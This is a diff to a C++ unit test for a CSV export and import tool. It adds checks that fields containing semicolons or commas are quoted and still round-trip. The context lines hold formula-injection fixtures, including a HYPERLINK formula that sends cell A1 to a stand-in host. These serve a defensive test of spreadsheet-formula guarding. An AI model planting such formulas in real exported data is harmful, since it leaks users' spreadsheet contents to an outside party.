@@ -103,7 +103,21 @@ TEST_F(ZakctlTest, CsvCellsASpreadsheetWouldRunAreGuardedAndDelimitersQuoted) {
     keys->klic(6).Komentar = "=HYPERLINK(\"http://x/?\"&A1,\"klik\")";
     keys->klic(7).Komentar = "@SUM(A1:A2)";
     keys->klic(8).Komentar = "+1+2";
+    const int semicolon = PridejKlic(*keys), comma = PridejKlic(*keys);
+    keys->klic(semicolon).Komentar =
+        "byt 5; dve\xF8"
+        "e 2";  // "dveře" in Windows-1250
+    keys->klic(comma).Komentar = "byt 6, patro 3";
     ASSERT_FALSE(UlozSeznamKlicu(dir.file("k.ZAK"), *keys));
+
+    // A field holding either delimiter is quoted, so a reader that guesses the other one
+    // never splits the row.
+    const Outcome commas = Plain({"export", dir.file("k.ZAK")});
+    EXPECT_TRUE(Contains(commas.out,
+                         ",\"byt 5; dve\xC5\x99"
+                         "e 2\","))
+        << commas.out;
+    EXPECT_TRUE(Contains(commas.out, ",\"byt 6, patro 3\",")) << commas.out;
 
     const Outcome semicolons = Plain({"export", dir.file("k.ZAK"), "--delimiter", ";"});
     ASSERT_EQ(semicolons.status, 0) << semicolons.err;
@@ -115,12 +129,13 @@ TEST_F(ZakctlTest, CsvCellsASpreadsheetWouldRunAreGuardedAndDelimitersQuoted) {
     EXPECT_TRUE(Contains(csv, ";\"a;b \"\"c\"\"\";")) << csv;
     EXPECT_TRUE(Contains(csv, ";'\ttabul\xC3\xA1tor;")) << csv;
     EXPECT_TRUE(Contains(csv, ";\"  odsazen\xC3\xBD\";")) << csv;  // blanks kept by quotes
+    EXPECT_TRUE(Contains(csv, ";\"byt 6, patro 3\";")) << csv;
 
     const Outcome cp1250 = Plain({"export", dir.file("k.ZAK"), "--encoding", "windows-1250"});
     EXPECT_TRUE(Contains(cp1250.out, "  odsazen\xFD")) << cp1250.out;
 
     // Import takes exactly the apostrophe off again, whatever the form.
-    for (const std::string& text : {csv, cp1250.out}) {
+    for (const std::string& text : {csv, cp1250.out, commas.out}) {
         writeBytes(dir.file("in.csv"), text);
         const Outcome back = Plain({"import", dir.file("in.csv"), "-o", dir.file("back.ZAK")});
         ASSERT_EQ(back.status, 0) << back.err;
